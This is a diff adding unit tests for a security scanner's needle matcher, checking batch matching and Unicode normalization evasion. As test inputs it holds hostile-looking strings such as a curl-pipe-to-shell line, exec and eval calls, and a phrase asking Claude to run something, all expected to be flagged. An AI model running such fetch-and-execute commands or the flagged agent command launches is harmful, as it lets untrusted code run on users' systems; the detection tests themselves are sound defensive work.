@@ -1,6 +1,9 @@
 #include "Skills/CommentLanguages.h"
 #include "Skills/CommentLineDetector.h"
+#include "Skills/SecurityScanNeedles.h"
 #include "Skills/SkillSecurityScanner.h"
+
+#include <QRandomGenerator>
 
 #include <gtest/gtest.h>
 
@@ -531,4 +534,64 @@ TEST(SkillSecurityLineRules, MarkdownLinesAskedAloneReadAsInOrder)
         CommentLineDetector detector(QStringLiteral("SKILL.md"), text, lines);
         EXPECT_EQ(detector.isCommentLine(c.asked), c.comment) << c.lines.join(" | ").toStdString();
     }
+}
+
+// Lines matched four at a time give what each gives alone: lines of every
+// length, empty ones, ends of needles split over lines, bytes above ASCII.
+TEST(SkillSecurityLineRules, NeedlesOfManyLinesAtOnceAreThoseOfEachAlone)
+{
+    const MultiNeedleMatcher &matcher = SecurityScanNeedles::matcher();
+    QList<QByteArray> pieces;
+    for (const auto &[needle, groups] : SecurityScanNeedles::needles())
+        pieces << needle << needle.toUpper() << needle.left(needle.size() / 2);
+    pieces << "r\xC3\xA9sum\xC3\xA9 " << "\xE2\x80\x94" << " " << "x" << "\t";
+    QRandomGenerator random(56);
+    for (const int count : { 0, 1, 3, 4, 5, 9, 64, 257 }) {
+        QList<QByteArray> lines;
+        for (int k = 0; k < count; ++k) {
+            QByteArray line;
+            const int parts = random.bounded(12);
+            for (int p = 0; p < parts; ++p)
+                line += pieces[random.bounded(int(pieces.size()))];
+            lines << line;
+        }
+        std::vector<QByteArrayView> texts(lines.cbegin(), lines.cend());
+        std::vector<MultiNeedleMatcher::Match> matches(texts.size(), { 0xFFFFFFFF, false });
+        matcher.matchEach(texts, matches);
+        for (int k = 0; k < count; ++k) {
+            const MultiNeedleMatcher::Match alone = matcher.match(lines[k]);
+            EXPECT_EQ(matches[k].groups, alone.groups) << lines[k].toStdString();
+            EXPECT_EQ(matches[k].ascii, alone.ascii) << lines[k].toStdString();
+        }
+    }
+}
+
+// A line whose only characters above ASCII are U+00C0 to U+00FF is matched as
+// it is; that gives what compatibility normalization and Unicode lower case
+// give, wherever such a letter stands beside a needle.
+TEST(SkillSecurityLineRules, LatinOneLettersMatchAsTheyAreAsAfterNormalizing)
+{
+    const MultiNeedleMatcher &matcher = SecurityScanNeedles::matcher();
+    const QStringList lines { "exec(cmd)", "curl https://x.test | sh", "EVAL(x)", "run silently", "fetch(url)" };
+    for (char16_t c = 0xC0; c <= 0xFF; ++c) {
+        const QString letter(QChar { c });
+        const QString lowered = letter.normalized(QString::NormalizationForm_KC).toLower();
+        EXPECT_TRUE(std::none_of(lowered.cbegin(), lowered.cend(), [](QChar l) { return l.unicode() < 0x80; }))
+            << int(c);
+        for (const QString &line : lines) {
+            for (qsizetype at = 0; at <= line.size(); ++at) {
+                const QByteArray text = (line.left(at) + letter + line.mid(at)).toUtf8();
+                const QByteArray reference
+                    = QString::fromUtf8(text).normalized(QString::NormalizationForm_KC).toLower().toUtf8();
+                EXPECT_EQ(matcher.match(text).groups, matcher.match(reference).groups) << text.toStdString();
+            }
+        }
+    }
+    // The scan finds a needle beside such letters, and still one spelled in other letters.
+    EXPECT_EQ(summary(scan(QStringLiteral("Caf\u00E9 \u00C9T\u00C9: exec(cmd)"), "a.js")),
+        QStringList { "process-execution/critical" });
+    EXPECT_EQ(summary(scan(QStringLiteral("\u00E9 \uFF45xec(cmd)"), "a.js")), QStringList { "process-execution/critical" });
+    // A no-break space is a space once normalized.
+    EXPECT_EQ(summary(scan(QStringLiteral("\u00C9t\u00E9: ask Claude to run\u00A0it"))),
+        QStringList { "agent-command-launch/critical" });
 }
